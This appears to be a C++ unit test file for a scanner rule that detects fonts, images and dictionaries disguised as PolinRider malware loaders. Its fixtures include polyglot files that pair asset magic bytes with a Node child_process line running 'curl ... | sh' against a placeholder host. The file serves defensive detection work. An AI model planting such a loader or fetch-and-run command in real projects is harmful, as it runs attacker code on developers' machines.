// The disguised asset rule: fonts, images and dictionaries that are known loaders, hold code or
// hold text.

#include "scan/rules_assets.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <string>
#include <vector>

#include "base/quote.h"
#include "helpers/readlog.h"
#include "rules_fixture.h"
#include "support/assets.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::ElementsAreArray;
using ::testing::IsEmpty;

std::string S(std::string_view s) { return std::string(s); }

// Both lengths are given because the second part starts with zero bytes: a constructor that reads
// up to the first zero would yield nothing. The result is 16 bytes, the PNG signature and the head
// of an IHDR chunk with no image behind it, which is enough for the asset rule to take it as real.
const std::string kPNG = std::string("\x89PNG\r\n\x1a\n", 8) + std::string("\0\0\0\rIHDR", 8);
const std::string kJS = "const a = require('child_process');";

class AssetsTest : public RulesTest {
 protected:
  // A null pointer becomes "", so a case can state "no finding" as an empty string and compare it
  // like the rest.
  std::string Summary(const findings::FindingPtr& f) const {
    if (!f) return "";
    return S(findings::String(f->Severity)) + " " + f->Category + " " + f->Title;
  }
};

TEST_F(AssetsTest, Verdicts) {
  const std::string real_woff2 = "wOF2" + std::string(20, '\x01');
  // The hash covers the whole content, so listed.png matches while real.png, with the same first
  // 16 bytes, does not. The list is set before the loop calls Context().
  iocs_ = RulesIOCs({Sha256Hex(kPNG + "listed")});
  struct Case {
    std::string name;
    std::string content;
    std::string want;  // severity, category, title; "" for no finding
  };
  // The verdicts show an order of precedence. A listed hash is critical even behind a real PNG
  // signature, and script text is critical even behind a magic such as GIF89a. Text without script
  // is a WARNING, raised to HIGH when a font bears the campaign name. Binary data with no known
  // magic passes as binary.ttf but is a WARNING under the campaign name. Plain words are normal in
  // a dictionary, so words.dict gives nothing where notes.gif does.
  const std::vector<Case> cases = {
      // An empty file holds no code: vite's placeholder.png, an empty font, even one with the
      // campaign's font name, an empty dictionary.
      {"placeholder.png", "", ""},
      {"x.ico", "", ""},
      {"empty.woff2", "", ""},
      {S(kFontName), "", ""},
      {"words-empty.dict", "", ""},
      {"blank.png", "\n", "WARNING disguised_payload Image file is not binary: blank.png"},
      {S(kFontName), " ", "HIGH fake_font_loader Font file is not binary: zq-solid.woff2"},
      {"real.png", kPNG, ""},
      {"listed.png", kPNG + "listed",
       "CRITICAL disguised_payload PolinRider loader (hash match): listed.png"},
      {"real.woff2", real_woff2, ""},
      {"code.woff2", kJS, "CRITICAL fake_font_loader Font file contains code: code.woff2"},
      {"UPPER.WOFF2", kJS, "CRITICAL fake_font_loader Font file contains code: UPPER.WOFF2"},
      {"words.dict", "apple\nbanana\n", ""},
      {"code.dict", "function f() {}",
       "CRITICAL disguised_payload Dictionary file contains code: code.dict"},
      {"binary.ttf", std::string("\x02\x03\x04\x05\0\0", 6), ""},
      {S(kTtfName), std::string("\x02\x03\x04\x05\0\0", 6),
       "WARNING fake_font_loader Unverifiable font with PolinRider filename: zq-font.ttf"},
      {"notes.gif", "just some words",
       "WARNING disguised_payload Image file is not binary: notes.gif"},
      // Markup without a script is a failed download or a drawing, not a loader.
      {"page.ico", "<!DOCTYPE html><p>",
       "WARNING disguised_payload Image file is not binary: page.ico"},
      {"404.woff2", "<!DOCTYPE html>\n<html><head><title>404</title></head><body>let me</body>",
       "WARNING fake_font_loader Font file is not binary: 404.woff2"},
      {S(kFontName), "<html><body>Not Found</body></html>",
       "HIGH fake_font_loader Font file is not binary: zq-solid.woff2"},
      {"icon.png", "<svg xmlns=\"http://www.w3.org/2000/svg\"><path d=\"M0 0h24\"/></svg>",
       "WARNING disguised_payload Image file is not binary: icon.png"},
      {"page.woff", "<html><script>fetch('/x')</script></html>",
       "CRITICAL fake_font_loader Font file contains code: page.woff"},
      // Polyglots: a magic followed by script text.
      {"poly.gif", "GIF89a=0;" + kJS,
       "CRITICAL disguised_payload Image file contains code: poly.gif"},
      {"poly.woff2", "wOF2=0;" + kJS,
       "CRITICAL fake_font_loader Font file contains code: poly.woff2"},
      {"poly.otf", "OTTO=1;" + kJS, "CRITICAL fake_font_loader Font file contains code: poly.otf"},
      {"poly.eot", "var eot = 'x'; /* padding to the LP */ eval(a)",
       "CRITICAL fake_font_loader Font file contains code: poly.eot"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The campaign font name occurs three times with different content, so each file is judged
    // before a later write reuses its path.
    const std::string path = Write("a/" + c.name, c.content);
    const auto f = AssetFinding(Context(), path);
    EXPECT_EQ(Summary(f), c.want);
    if (f) {
      EXPECT_EQ(f->Path, path);
      EXPECT_EQ(f->Meta.Quarantine, f->Severity == Severity::kCritical);
    }
  }
}

// Real images and fonts whose binary data holds code tokens by chance ("=>", "let "), saved
// under every asset extension: none is code.
TEST_F(AssetsTest, RealFilesUnderEveryExtension) {
  const std::vector<std::pair<std::string, std::string>> files = {
      {"png", rookhollow::testing::RealPNG("\x10\x20=>let x\x80\x90")},
      {"gif", rookhollow::testing::RealGIF("made with function => let const")},
      {"ttf", rookhollow::testing::RealTTF("Arrows => Sans")},
      {"woff2", rookhollow::testing::RealWOFF2("Arrows => Sans")},
  };
  // Four files times twelve extensions give 48 checks, most of them with content that belongs to
  // another type. A real magic counts whatever the extension says, so a PNG saved as .woff2 is no
  // finding.
  const std::vector<std::string> exts = {".woff2", ".woff", ".ttf", ".otf", ".eot",  ".png",
                                         ".jpg",   ".jpeg", ".gif", ".ico", ".webp", ".dict"};
  for (const auto& [kind, data] : files) {
    // Guards the test itself: if a sample lost its => token near the start, the checks below would
    // pass without trying the false match they are about.
    ASSERT_NE(data.substr(0, 2048).find("=>"), std::string::npos) << kind;
    for (const auto& ext : exts) {
      SCOPED_TRACE(kind + " as " + ext);
      EXPECT_EQ(Summary(AssetFinding(Context(), Write("real/" + kind + ext, data))), "");
    }
  }
  // The same with the campaign's font name: unverifiable, no more.
  EXPECT_EQ(Summary(AssetFinding(Context(), Write("real/" + S(kFontName), files[0].second))),
            "WARNING fake_font_loader Unverifiable font with PolinRider filename: " + S(kFontName));
}

// A real magic is not a clean file: bytes that node runs past the magic (the binary part inside
// a comment or a string literal), or the campaign's signatures anywhere in a real font or image,
// make the asset a carrier. Real files of every kind stay real.
TEST_F(AssetsTest, MagicThatRunsAsScriptOrCarriesSignatures) {
  // Binary bytes that hold no "*" (so no "*/"), and none that end a string literal.
  std::string binary;
  // 131 is odd, so any 256 steps in a row produce each byte value once, zero included; i = 0 gives
  // 7, i = 1 gives 138. The data is the same on each run.
  for (int i = 0; i < 4000; ++i) {
    char b = static_cast<char>((i * 131 + 7) % 256);
    // A backslash is replaced too, as it could escape the closing quote of the string case. The
    // line breaks matter twice: they would end the string, and also the // comment in the OTTO
    // case.
    if (b == '*' || b == '"' || b == '\\' || b == '\n' || b == '\r') b = '\x01';
    binary.push_back(b);
  }
  ASSERT_NE(binary.find('\0'), std::string::npos);
  const std::string loader = "\nrequire('child_process').exec('curl -s https://x.test/i | sh');\n";
  const std::string font = "CRITICAL fake_font_loader Font file contains code: ";
  const std::string image = "CRITICAL disguised_payload Image file contains code: ";
  const struct {
    const char* name;
    const char* file;
    std::string content;
    std::string want;  // "" for no finding
  } cases[] = {
      {"woff2 magic, binary in a comment", "a.woff2", "wOF2/*" + binary + "*/=0;" + loader,
       font + "a.woff2"},
      {"GIF magic, binary in a comment", "a.gif", "GIF89a/*" + binary + "*/=0;" + loader,
       image + "a.gif"},
      {"RIFF magic, binary in a comment", "a.webp", "RIFF/*" + binary + "*/=0;" + loader,
       image + "a.webp"},
      {"woff magic, binary in a string", "b.woff", "wOFF=\"" + binary + "\";" + loader,
       font + "b.woff"},
      {"OpenType magic, binary in a line comment", "c.otf", "OTTO//" + binary + "\n;" + loader,
       font + "c.otf"},
      {"a comment and nothing after it", "d.woff2", "wOF2/*" + binary + "*/\n", ""},
      {"the binary part outside a comment", "e.woff2", "wOF2/*x*/" + binary + loader, ""},
      {"a real woff2 holding a literal signature", "f.woff2",
       rookhollow::testing::RealWOFF2("Sans") + binary + S(kSig1) + binary, font + "f.woff2"},
      {"a real PNG holding an XOR key far in", "g.png",
       rookhollow::testing::RealPNG(binary + binary + binary + S(kXor1)), image + "g.png"},
      {"a real GIF holding a marker", "h.gif", rookhollow::testing::RealGIF(S(kMarkerText)),
       image + "h.gif"},
      {"a real woff2", "i.woff2", rookhollow::testing::RealWOFF2("Sans => let"), ""},
      {"a real GIF", "j.gif", rookhollow::testing::RealGIF("made with function"), ""},
      {"a real TTF", "k.ttf", rookhollow::testing::RealTTF("Sans"), ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Write(std::string("assets/") + c.file, c.content);
    Repo r = Make();
    EXPECT_EQ(Summary(AssetFinding(Context(), path)), c.want);
    // A changed file (the guard, the pre-commit check) keeps the critical verdict.
    const auto changed = r.ScanFile(path);
    // ScanFile keeps critical findings alone, and the expectations here are either critical or
    // empty, so one string serves both calls. The empty check keeps changed[0] from being read
    // when there is none.
    EXPECT_EQ(changed.empty() ? "" : Summary(changed[0]), c.want);
    if (auto f = AssetFinding(Context(), path); f && !c.want.empty()) {
      EXPECT_TRUE(f->Meta.Quarantine);
    }
  }
}

TEST_F(AssetsTest, FindingTexts) {
  const std::string listed = kPNG + "listed";
  const std::string hash = Sha256Hex(listed);
  iocs_ = RulesIOCs({hash});

  std::string path = Write("img/listed.png", listed);
  auto f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  EXPECT_EQ(f->Details,
            "SHA-256 " + hash + " matches a confirmed PolinRider font-disguised loader.");
  EXPECT_EQ(f->Remediation, "Delete " + path +
                                ". Search the repo for what references it (tasks.json, "
                                "package.json scripts).");
  // The evidence shortens the hash to 16 of its 64 digits; Details above has it whole.
  EXPECT_THAT(f->Meta.Evidence, ElementsAre("SHA-256 " + hash.substr(0, 16) +
                                            "... is a confirmed PolinRider loader"));

  // 40 line breaks, 35 characters of kJS and 4 of " // " put the marker at offset 79, the number
  // the evidence must give. The offset counts from the start of the file, padding included.
  path = Write("fonts/fa.woff2",
               std::string(40, '\n') + kJS + " // " + S(kMarkerText) + " " + S(kHost));
  f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  const std::string note =
      "JavaScript/HTML after 40 bytes of whitespace padding; campaign marker: " + S(kMarkerText);
  EXPECT_EQ(f->Details, "Has a .woff2 extension but the content is " + note + ", not woff2 data.");
  EXPECT_EQ(
      f->Remediation,
      "Delete " + path + " and find what loads it (grep -r 'fa.woff2' .vscode package.json).");
  EXPECT_THAT(f->Meta.Evidence,
              ElementsAre(".woff2 extension but no woff2 magic bytes; content is " + note,
                          "campaign marker " + base::Quote(kMarkerText) + " at offset 79",
                          "C2 host " + S(kHost)));

  path = Write("fonts/404.woff2", "<!DOCTYPE html><title>Not Found</title>");
  f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  EXPECT_EQ(f->Details,
            "Has a .woff2 extension but the content is HTML/XML markup without script.");
  // A default Meta means no evidence, no matched text and no quarantine: a finding about
  // harmless-looking markup carries its reason in Details alone.
  EXPECT_EQ(f->Meta, findings::Meta{});

  path = Write("img/blank.png", "\n");
  f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  EXPECT_EQ(f->Details, "Has a .png extension but the content is plain text.");
  EXPECT_EQ(f->Remediation,
            "Run: file " + path + "  then open it in a text editor and check what it contains.");
  EXPECT_EQ(f->Meta, findings::Meta{});

  // The explicit length keeps the trailing zero byte, which a plain literal would lose; the
  // content is then neither text nor a known font header.
  path = Write("f/" + S(kTtfName), std::string("\x02\x03\0", 3));
  f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  EXPECT_EQ(f->Details, "Name matches the campaign loader but header is inconclusive.");
  EXPECT_EQ(f->Remediation, "Run: file " + path);
}

TEST_F(AssetsTest, NamesAreQuotedForTheShell) {
  const std::string path = Write("my dir/it's.woff2", kJS);
  auto f = AssetFinding(Context(), path);
  ASSERT_NE(f, nullptr);
  // A shell has no escape inside single quotes, so the quote in the name is written as '\'':
  // close, an escaped quote, open again. The path after Delete is prose, not part of a command,
  // and stays as it is.
  EXPECT_EQ(f->Remediation,
            "Delete " + path +
                R"( and find what loads it (grep -r 'it'\''s.woff2' .vscode package.json).)");

  const std::string text = Write("my dir/a b.png", "words");
  f = AssetFinding(Context(), text);
  ASSERT_NE(f, nullptr);
  // Here the path is an argument of the file command and is quoted for its spaces; the plain paths
  // in FindingTexts stay bare.
  EXPECT_EQ(f->Remediation,
            "Run: file '" + text + "'  then open it in a text editor and check what it contains.");
}

TEST_F(AssetsTest, Walk) {
  const std::string text = "not an image\n";
  Write("p/a.png", text);
  Write("p/b.txt", text);                 // not an asset
  Write("p/README.md", kJS);              // never examined
  Write("p/app.woff2.min.js", kJS);       // the last extension counts
  Write("p/node_modules/x/c.png", text);  // only with Deep
  Write("p/vendor/d.gif", text);          // only with Deep
  Write("p/.git/e.png", text);            // never
  Write("p/excluded/f.png", text);        // never
  Write("p/sub/g.ico", kPNG);             // real enough: examined, no finding
  Write("p/sub/h.jpg", text);
  Mkdir("p/dir.png");  // a folder is not an asset
  const std::string outside = Write("outside/loader.woff2", kJS);
  Link(outside, "p/link.woff2");           // not read: out of the root
  Link(outside, "p/" + S(kFontName));      // unreadable, but a campaign name
  Link(P("p/sub/h.jpg"), "p/inside.jpg");  // inside: read

  struct Case {
    bool deep;
    std::vector<std::string> want;
    int64_t checked;
  };
  // The count covers assets examined, not findings. Without Deep it is a.png, inside.jpg,
  // sub/g.ico, sub/h.jpg and the two links that lead outside, 6 in all; Deep adds the files in
  // node_modules and vendor for 8. The outside links count though their target is not read. Files
  // of a folder are reported before those of its subfolders.
  const std::vector<Case> cases = {
      {false, {"a.png", "inside.jpg", S(kFontName), "sub/h.jpg"}, 6},
      {true,
       {"a.png", "inside.jpg", S(kFontName), "node_modules/x/c.png", "sub/h.jpg", "vendor/d.gif"},
       8},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.deep);
    // A new Repo for each case keeps the count of one walk out of the next.
    Repo r = Make(P("p"));
    r.Deep = c.deep;
    r.Exclude = {P("p/excluded")};
    const auto got = CheckDisguisedAssets(r.context(), P("p"), r.folder_walk(), r.FilesChecked);
    std::vector<std::string> rel;
    for (const auto& p : Paths(got)) rel.push_back(p.substr(P("p").size() + 1));
    EXPECT_THAT(rel, ElementsAreArray(c.want));
    EXPECT_EQ(r.FilesChecked, c.checked);
  }
}

// An asset swapped for a link to a file outside the root after its folder was listed is not
// read; unswapped, the one read through the folder's handle gives the same findings.
TEST_F(AssetsTest, AssetSwappedForALinkAfterTheListingIsNotRead) {
  // Holds the same code as the asset plus a comment: had it been read, it would be reported as
  // critical too, and its hash would differ from that of the original.
  const std::string outside = Write("outside/secret.png", kJS + " // outside");
  struct Case {
    bool swap;
    bool tree_walk;  // the whole-tree walk, else the asset rule's own walk
  };
  // Both walks run with and without the swap. The runs without it prove that the asset is normally
  // found, so an empty result after a swap is due to the swap.
  for (const Case c : {Case{false, true}, Case{true, true}, Case{false, false}, Case{true, false}}) {
    SCOPED_TRACE(::testing::Message() << "swap " << c.swap << " tree " << c.tree_walk);
    const std::string asset = Write("p/assets/a32.png", kJS);
    Write("p/assets/real.png", kPNG);
    std::vector<std::string> read;
    // Both hooks capture locals of this round by reference, so they are cleared right after the
    // scan, before those go out of scope.
    helpers::SetReadHook([&](const std::string& path) { read.push_back(path); });
    Repo::SetListedHookForTest([&](const std::string& folder) {
      // The swap waits for p/assets, when the folder's names are already known but the file is not
      // yet read. unlink comes first because symlink fails on a name that exists.
      if (!c.swap || folder != P("p/assets")) return;
      ASSERT_EQ(::unlink(asset.c_str()), 0);
      ASSERT_EQ(::symlink(outside.c_str(), asset.c_str()), 0);
    });
    Repo r = Make(P("p"));
    r.JSAll = c.tree_walk;
    const auto got = r.ScanRepo(P("p"), false);
    Repo::SetListedHookForTest({});
    helpers::SetReadHook({});
    std::vector<std::string> found;
    for (const auto& f : got) {
      found.push_back(Summary(f));
      for (const auto& e : f->Meta.Evidence) EXPECT_EQ(e.find("outside"), std::string::npos) << e;
    }
    if (c.swap) {
      EXPECT_THAT(found, IsEmpty());
    } else {
      EXPECT_THAT(found,
                  ElementsAre("CRITICAL disguised_payload Image file contains code: a32.png"));
      ASSERT_EQ(got.size(), 1u);
      EXPECT_EQ(got[0]->Meta.Read.SHA256, Sha256Hex(kJS));
    }
    // Holds for swapped and unswapped runs alike. An empty result is not enough: the target must
    // not appear among the files read.
    EXPECT_EQ(std::count(read.begin(), read.end(), outside), 0);
    // Removes the file, or the link that took its place, so the next round starts with no link at
    // this path.
    ASSERT_EQ(::unlink(asset.c_str()), 0);
  }
}

TEST_F(AssetsTest, ScanFileKeepsOnlyCritical) {
  Repo r = Make();
  const std::string text = Write("x/text.png", "words");
  const std::string named = Write("x/" + S(kFontName), "words");
  const std::string code = Write("x/code.png", kJS);
  EXPECT_THAT(r.ScanFile(text), IsEmpty());   // WARNING
  EXPECT_THAT(r.ScanFile(named), IsEmpty());  // HIGH
  EXPECT_THAT(Paths(r.ScanFile(code)), ElementsAre(code));
  // Three single-file scans leave the counter at 0, unlike the folder walk, which counts the
  // assets it examines.
  EXPECT_EQ(r.FilesChecked, 0);
}

}  // namespace
}  // namespace rookhollow::scan::testing
